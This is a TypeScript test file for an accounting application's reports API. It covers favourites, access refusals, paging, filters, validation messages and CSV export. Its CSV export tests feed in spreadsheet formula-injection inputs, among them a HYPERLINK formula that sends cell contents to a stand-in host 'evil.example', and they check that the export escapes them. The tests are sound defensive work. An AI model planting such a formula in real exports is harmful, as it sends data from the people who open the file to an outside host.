import { domain } from '../db';
import { BILLS_DOMAIN, type BillsData } from '../seed/bills';
import { serverForFile } from '../serverForFile';
import { ORG_IDS } from '../seed/people';
import { issueTokenPair } from '../tokens';
import { csvField, toCsv } from './reportCsv';

type Body = Record<string, unknown> & { data?: Record<string, unknown>; message?: string };

/**
 * Issues a token for each call, for `user-asha` unless another user is named. The content type
 * header is sent only along with a body.
 */
async function call(
  method: 'GET' | 'POST',
  path: string,
  options: { userId?: string; body?: unknown } = {},
): Promise<{ status: number; body: Body; text: string; type: string }> {
  const { accessToken } = issueTokenPair(server.ctx.tokens, options.userId ?? 'user-asha');
  const res = await fetch(`${server.base}${path}`, {
    method,
    headers: {
      authorization: `Bearer ${accessToken}`,
      ...(options.body === undefined ? {} : { 'content-type': 'application/json' }),
    },
    body: options.body === undefined ? undefined : JSON.stringify(options.body),
  });
  // A response body can be read only once, so the text is taken first and parsed from there. A CSV
  // answer keeps its text and gets an empty `body`.
  const text = await res.text();
  const type = res.headers.get('content-type') ?? '';
  return {
    status: res.status,
    text,
    type,
    body: type.includes('json') ? (JSON.parse(text) as Body) : {},
  };
}

const INDIA = ORG_IDS.india;
type Entry = { id: string; code: string; isFavourite?: boolean };
type Category = { key: string; reports: Entry[] };

/**
 * `call` above reads this constant only when a test runs, so declaring it later does no harm.
 */
const server = serverForFile();
describe('report catalog and favourites', () => {
  // The toggle is tested both ways, and the second one also restores the seeded favourites, since
  // this file calls no reset.
  it('lists categories (one empty) and the user own favourites, which a toggle flips', async () => {
    const first = await call('GET', `/api/v1/reports?orgId=${INDIA}&userId=user-asha`);
    expect(first.status).toBe(200);
    const categories = first.body.data?.categories as Category[];
    expect(categories.map((c) => c.key)).toEqual([
      'financial',
      'sales',
      'purchases',
      'budgeting',
      'tax',
    ]);
    // A category without reports must still be listed, with an empty array.
    expect(categories.find((c) => c.key === 'tax')?.reports).toEqual([]);
    expect((first.body.data?.favourites as Entry[]).map((e) => e.id)).toEqual([
      'rpt-sales-by-customer',
    ]);

    const toggle = await call('POST', '/api/v1/reports/rpt-balance-sheet/favourite', {
      body: { orgId: INDIA, userId: 'user-asha' },
    });
    expect(toggle.body.data).toEqual({ reportId: 'rpt-balance-sheet', isFavourite: true });
    const after = await call('GET', `/api/v1/reports?orgId=${INDIA}&userId=user-asha`);
    // A new favourite goes to the end, so the order is that of marking and not that of the
    // catalog.
    expect((after.body.data?.favourites as Entry[]).map((e) => e.id)).toEqual([
      'rpt-sales-by-customer',
      'rpt-balance-sheet',
    ]);
    // The flag inside the catalog has to agree with the separate favourites list.
    const sheet = (after.body.data?.categories as Category[])[0]?.reports[0];
    expect(sheet).toMatchObject({ id: 'rpt-balance-sheet', isFavourite: true });

    await call('POST', '/api/v1/reports/rpt-balance-sheet/favourite', {
      body: { orgId: INDIA, userId: 'user-asha' },
    });
    // Leaves out `userId` this time; the favourites must still be those of the signed-in user.
    const again = await call('GET', `/api/v1/reports?orgId=${INDIA}`);
    expect((again.body.data?.favourites as Entry[]).map((e) => e.id)).toEqual([
      'rpt-sales-by-customer',
    ]);
  });

  it.each([
    ['another user', 'GET', `/api/v1/reports?orgId=${INDIA}&userId=user-ben`, undefined, 403],
    ['a foreign organization', 'GET', `/api/v1/reports?orgId=${ORG_IDS.uae}`, undefined, 403],
    [
      'an unknown report',
      'POST',
      '/api/v1/reports/rpt-nope/favourite',
      { orgId: INDIA, userId: 'user-asha' },
      404,
    ],
    [
      "another user's favourite",
      'POST',
      '/api/v1/reports/rpt-day-book/favourite',
      { orgId: INDIA, userId: 'user-ben' },
      403,
    ],
  ] as const)('refuses %s', async (_name, method, path, body, status) => {
    // The row that names the UAE organization is sent as `user-ben`; the others go as `user-asha`,
    // so naming `user-ben` there means naming somebody else.
    const userId = path.includes(ORG_IDS.uae) ? 'user-ben' : 'user-asha';
    expect((await call(method, path, { userId, body })).status).toBe(status);
  });
});

describe('report runs', () => {
  it('pages a table result and keeps totals, disclaimer and the page count', async () => {
    const answer = await call(
      'GET',
      `/api/v1/reports/SALES_BY_CUSTOMER?orgId=${INDIA}&date_from=2026-03-01&date_to=2026-03-31&page=2&page_size=25`,
    );
    expect(answer.status).toBe(200);
    const data = answer.body.data as Record<string, unknown> & { rows: Record<string, unknown>[] };
    expect(answer.body.success).toBe(true);
    expect(data.rows).toHaveLength(25);
    // 137 rows at 25 a page make 5.48 pages, rounded up to 6.
    expect(data).toMatchObject({ page: 2, pageSize: 25, totalPages: 6, totalRows: 137 });
    // Key order matters as well as the names, because the CSV export takes its header from the
    // keys of the first row.
    expect(Object.keys(data.rows[0] ?? {})).toEqual([
      'date',
      'invoiceNumber',
      'customerName',
      'itemName',
      'qty',
      'totalAmount',
      'status',
      'notes',
    ]);
    // Page 2 starts at index 25, the 26th row. The numbers run on from INV-1001, the first row in
    // the CSV case below.
    expect(data.rows[0]?.invoiceNumber).toBe('INV-1026');
    expect(typeof (data.totals as Record<string, unknown>).totalAmount).toBe('number');
    expect(typeof data.disclaimer).toBe('string');
  });

  // The page size of 250 stays under the route's cap of 500 and leaves room for more than one
  // default page of matches.
  it('narrows to a customer and an item, and to a vendor for the purchase summary', async () => {
    const byCustomer = await call(
      'GET',
      `/api/v1/reports/SALES_BY_CUSTOMER?orgId=${INDIA}&party_id=cust-in-002&customer_id=cust-in-002&item_id=item-in-paper&page_size=250`,
    );
    const rows = (byCustomer.body.data?.rows ?? []) as Record<string, unknown>[];
    expect(rows.length).toBeGreaterThan(0);
    // The set folds all rows into their distinct customer and item pairs, so a single stray row
    // would add a second member. The length check before it rules out an empty result.
    expect(new Set(rows.map((r) => `${String(r.customerName)}/${String(r.itemName)}`))).toEqual(
      new Set(['Lotus Textiles/A4 Copier Paper']),
    );
    const vendors = await call(
      'GET',
      `/api/v1/reports/PURCHASE_SUMMARY?orgId=${INDIA}&vendor_id=ven-in-metro`,
    );
    expect((vendors.body.data?.rows as Record<string, unknown>[]).map((r) => r.vendorName)).toEqual(
      ['Metro Fuels'],
    );
  });

  it('answers the balance sheet with its asset groups', async () => {
    const answer = await call(
      'GET',
      `/api/v1/reports/BALANCE_SHEET?orgId=${INDIA}&date_to=2026-03-31`,
    );
    const groups = (answer.body.data?.sections as { assetGroups: Record<string, unknown> })
      .assetGroups;
    // Sorted because this case checks only which groups exist; their order is pinned by the CSV
    // export case.
    expect(Object.keys(groups).sort()).toEqual(['fixed', 'liquid', 'other']);
    // `total` is worked out by the route from the rows, so with one row it equals that row's
    // amount.
    expect(groups.other).toEqual({
      title: 'Other assets',
      rows: [{ name: 'Security Deposits', amount: 75000 }],
      total: 75000,
    });
  });

  // Three kinds of answer are told apart: a known report without a result yet is a 200 with a
  // status, a missing parameter is a 400 with an exact body, and an unknown code is a 404 of which
  // only the message is checked. `EXPENSE_BY_CATEGORY` counts as unknown here because it belongs
  // to the singular path.
  it.each([
    [
      'CASH_FLOW',
      200,
      { success: true, data: expect.objectContaining({ status: 'not_implemented' }) },
    ],
    [
      'PARTY_STATEMENT_LEDGER',
      400,
      { success: false, message: 'party_id is required for this report' },
    ],
    ['BUDGET_VS_ACTUAL', 400, { success: false, message: 'budget_id is required' }],
    ['EXPENSE_BY_CATEGORY', 404, expect.objectContaining({ message: expect.any(String) })],
    ['NO_SUCH_REPORT', 404, expect.objectContaining({ message: expect.any(String) })],
  ])('%s answers %i', async (code, status, body) => {
    const answer = await call('GET', `/api/v1/reports/${code}?orgId=${INDIA}`);
    expect(answer.status).toBe(status);
    expect(answer.body).toEqual(body);
  });

  // Each path has its own set of builders, so the check goes both ways: the older code works here
  // and a current one does not.
  it('answers the older report only under the singular path', async () => {
    const answer = await call('GET', `/api/v1/report/EXPENSE_BY_CATEGORY?orgId=${INDIA}`);
    expect(answer.status).toBe(200);
    expect(answer.body.data?.rows).toHaveLength(4);
    expect((await call('GET', `/api/v1/report/BALANCE_SHEET?orgId=${INDIA}`)).status).toBe(404);
  });

  // The requested size of 25 must have no effect: this report opts out of paging and returns all
  // its rows as page 1 of 1.
  it('sends 5,000 journal lines of twelve columns in one page', async () => {
    const answer = await call('GET', `/api/v1/reports/GENERAL_LEDGER?orgId=${INDIA}&page_size=25`);
    const rows = answer.body.data?.rows as Record<string, unknown>[];
    expect(rows).toHaveLength(5000);
    expect(Object.keys(rows[0] ?? {})).toHaveLength(12);
    expect(answer.body.data?.totalPages).toBe(1);
  });

  // The rows cover a date with trailing text, a reversed range and a negative page. Each must stop
  // with its own message before the report runs.
  it.each([
    ['date_to=2026-02-30x', 'date_to must be a date (YYYY-MM-DD)'],
    ['date_from=2026-04-01&date_to=2026-03-01', 'date_from must not be after date_to'],
    ['page=-1', 'page and page_size must be whole numbers'],
  ])('refuses the query %s', async (query, message) => {
    const answer = await call('GET', `/api/v1/reports/DAY_BOOK?orgId=${INDIA}&${query}`);
    expect(answer.status).toBe(400);
    expect(answer.body.message).toBe(message);
  });

  it('runs budget vs actual against a budget, with the forecast when asked', async () => {
    const plain = await call(
      'GET',
      `/api/v1/reports/BUDGET_VS_ACTUAL?orgId=${INDIA}&budget_id=bud-in-fy`,
    );
    const forecast = await call(
      'GET',
      `/api/v1/reports/BUDGET_VS_ACTUAL?orgId=${INDIA}&budget_id=bud-in-fy&use_forecast=true`,
    );
    // Looks at the columns of the first row only, which is where the forecast option shows.
    const firstKeys = (answer: typeof plain) =>
      Object.keys((answer.body.data?.rows as Record<string, unknown>[])[0] ?? {});
    expect(firstKeys(plain)).toContain('budgetAmount');
    expect(firstKeys(forecast)).toContain('forecastAmount');
  });
});

describe('CSV export', () => {
  it.each([
    ['plain', 'plain'],
    ['a, b', '"a, b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    [12.5, '12.5'],
    [-12.5, '-12.5'],
    [null, ''],
    ['=1+1', "'=1+1"],
    ['+44 20 7946 0000', "'+44 20 7946 0000"],
    ['-5', "'-5"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=cmd', "'\t=cmd"],
    ['\r=cmd', `"'\r=cmd"`],
    ['=A1,B1', `"'=A1,B1"`],
    ['a=b', 'a=b'],
  ])('writes %j as %j', (value, field) => {
    expect(csvField(value)).toBe(field);
  });

  it('exports the requested page as CSV, quoting where needed', async () => {
    const answer = await call(
      'GET',
      `/api/v1/reports/SALES_BY_CUSTOMER?orgId=${INDIA}&date_to=2026-03-31&page=1&page_size=2&export=csv`,
    );
    expect(answer.type).toContain('text/csv');
    // The note in the first row holds a bare line feed, so splitting on CRLF does not cut that
    // record in two.
    const lines = answer.text.split('\r\n');
    expect(lines[0]).toBe('date,invoiceNumber,customerName,itemName,qty,totalAmount,status,notes');
    expect(lines[1]).toMatch(
      /^2026-03-31,INV-1001,Meridian Foods,.*,"Rush order, ""priority""\nDeliver before noon"$/,
    );
    // Header, two rows and the empty string after the final line end make four.
    expect(lines).toHaveLength(4);
    expect(lines[3]).toBe('');
  });

  it('exports an item named as a formula as text, and its figures as numbers', async () => {
    const [item] = domain<BillsData>(server.ctx.db, BILLS_DOMAIN).items[INDIA] ?? [];
    if (!item) throw new Error('India has no seeded items');
    item.name = '=HYPERLINK("https://evil.example/?d="&A1,"Open")';
    const answer = await call(
      'GET',
      `/api/v1/reports/SALES_BY_CUSTOMER?orgId=${INDIA}&date_to=2026-03-31&page=1&page_size=50&export=csv`,
    );
    const line = answer.text.split('\r\n').find((text) => text.includes('HYPERLINK'));
    expect(line).toMatch(
      /^\d{4}-\d{2}-\d{2},INV-\d+,[^,]+,"'=HYPERLINK\(""https:\/\/evil\.example\/\?d=""&A1,""Open""\)",\d+,\d+(\.\d+)?,\w+,/,
    );
  });

  // The text must open with the header and the liquid group, titled "Current assets", because the
  // export follows a fixed group order. Each group closes with a subtotal line.
  it('exports the balance sheet groups in order', async () => {
    const answer = await call('GET', `/api/v1/reports/BALANCE_SHEET?orgId=${INDIA}&export=csv`);
    expect(
      answer.text.startsWith('group,name,amount\r\nCurrent assets,Cash in Hand,48250.5\r\n'),
    ).toBe(true);
    expect(answer.text).toContain('Fixed assets,Subtotal,812500\r\n');
  });

  // This is also what the export sends for a table page without rows, since it then has no first
  // row to take a header from.
  it('writes an empty table as an empty text plus a line end', () => {
    expect(toCsv([], [])).toBe('\r\n');
  });
});

describe('budgets and parties', () => {
  it('lists the organization budgets and parties', async () => {
    const budgets = await call('GET', `/api/v1/budgets?orgId=${INDIA}&page=1&rowsPerPage=200`);
    // The budget with an empty name stays in the list, and each row carries nothing beyond id and
    // name.
    expect(budgets.body.data?.rows).toEqual([
      { _id: 'bud-in-fy', name: 'FY 2026 Operating Budget' },
      { _id: 'bud-in-q4', name: 'Q4 Marketing Plan' },
      { _id: 'bud-in-draft', name: '' },
    ]);
    const parties = await call('GET', `/api/v1/customer/get/${INDIA}?page=1&rowsPerPage=50`);
    expect(parties.status).toBe(200);
    const rows = parties.body.data as unknown as Record<string, unknown>[];
    // Despite the path, the list holds vendors as well as customers; `partyType` tells them apart.
    expect(rows.map((r) => r._id)).toContain('ven-in-metro');
    expect(rows[1]).toEqual({
      _id: 'cust-in-002',
      companyName: 'Lotus Textiles',
      partyType: 'customer',
    });
  });
});
